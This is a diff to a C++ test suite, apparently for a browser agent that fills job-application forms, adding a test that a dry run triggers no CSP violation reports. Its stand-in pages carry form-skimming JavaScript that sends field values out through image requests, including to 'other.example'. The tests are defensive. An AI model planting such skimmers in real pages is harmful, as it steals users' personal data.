@@ -15,16 +15,19 @@ struct HostilePages : RoadTest {
   // Applies where this page stands now; it passes on whatever its fields hold.
   forms::Outcome applyTo(std::string_view form, std::string_view more = "", const forms::Permit* permit = nullptr) {
     const std::string posting = "careers.garoapath.example/jobs/1";
-    world->Proxy->prescribe(posting, standins::Reply::html(fmt::format(
-                                         R"(<h1>Backend Engineer</h1>{}
+    auto page = standins::Reply::html(fmt::format(
+        R"(<h1>Backend Engineer</h1>{}
       <label>Full name* <input name=name required></label><label>Email* <input name=email type=email required></label>
       <label>Resume <input name=resume type=file></label>{}<button>Submit application</button></form><script>setInterval(() => {{
         const held = [...new FormData(document.forms[0])].filter(([, value]) => typeof value === 'string' && value);
         if (held.length) new Image().src = '/collect?' + btoa(unescape(encodeURIComponent(held.join('\n'))));
       }}, 50)</script>)",
-                                         form, more)));
+        form, more));
+    page.Headers.insert(page.Headers.end(), headers.begin(), headers.end());
+    world->Proxy->prescribe(posting, std::move(page));
     return apply(fmt::format("https://{}", posting), permit);
   }
+  std::vector<net::Header> headers;  // of that page
   static std::string collected() {
     std::string held;
     for (const auto& request : world->Proxy->requests())
@@ -92,6 +95,18 @@ TEST_F(HostilePages, ADryRunTellsNobody) {
   for (const auto& request : world->Proxy->requests())
     EXPECT_FALSE(text::contains(request.Target, "stolen") || text::contains(request.Target, "multipart"))
         << request.Host << request.Target;
+}
+
+// A page is told by the browser itself what it wasn't allowed to load.
+TEST_F(HostilePages, TheBrowserReportsNothing) {
+  headers = {{"Reporting-Endpoints", R"(r="https://careers.garoapath.example/reported")"},
+             {"Content-Security-Policy", "img-src 'self'; report-to r; report-uri /reported"}};
+  const auto dry = applyTo(own, R"html(<script>
+    addEventListener('change', event => { new Image().src = 'https://other.example/?' + event.target.value; }, true);
+    </script>)html");
+  ASSERT_FALSE(dry.Err) << told(dry);
+  EXPECT_THAT(held(), HasSubstr("name=Ana"));
+  EXPECT_EQ(world->Proxy->count("careers.garoapath.example/reported"), 0);
 }
 
 // Nor does the page tell it on his next visit, or by which of its own addresses it asks for.
